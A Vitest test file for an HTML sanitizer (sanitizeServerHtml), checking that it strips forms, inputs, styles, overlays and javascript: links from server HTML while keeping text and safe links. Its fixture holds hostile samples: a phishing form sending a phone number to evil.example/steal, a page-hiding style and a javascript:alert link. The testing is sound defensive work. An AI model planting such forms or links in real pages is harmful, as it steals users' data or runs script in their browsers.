import { describe, expect, it } from "vitest";
import { sanitizeServerHtml } from "./server_html";

const hostile = [
  "<p>Крем <b>для лица</b></p>",
  '<form action="https://evil.example/steal"><input name="phone"><button>Получить скидку</button></form>',
  "<style>body{display:none}</style>",
  '<p style="position:fixed;inset:0">Поверх всего</p>',
  '<a href="javascript:alert(1)">Скрипт</a><a href="https://velmora.example/spa">SPA</a>',
  "<textarea>т</textarea><select><option>о</option></select>",
].join("");

describe("sanitizeServerHtml, for the app's own document", () => {
  it.each([
    ["a form", "form"],
    ["an input", "input"],
    ["a button", "button"],
    ["a style sheet", "style"],
    ["a styled element", "[style]"],
    ["a text area", "textarea"],
    ["a select", "select"],
    ["a script link", 'a[href^="javascript"]'],
  ])("drops %s", (_, selector) => {
    const shown = document.createElement("div");
    shown.innerHTML = sanitizeServerHtml(hostile);
    expect(shown.querySelectorAll(selector)).toHaveLength(0);
  });

  it("keeps the text, its marks and safe links", () => {
    const shown = document.createElement("div");
    shown.innerHTML = sanitizeServerHtml(hostile);
    expect(shown.querySelector("b")?.textContent).toBe("для лица");
    expect(shown.textContent).toContain("Поверх всего");
    expect(shown.querySelector("a[href]")?.getAttribute("href")).toBe(
      "https://velmora.example/spa",
    );
  });
});
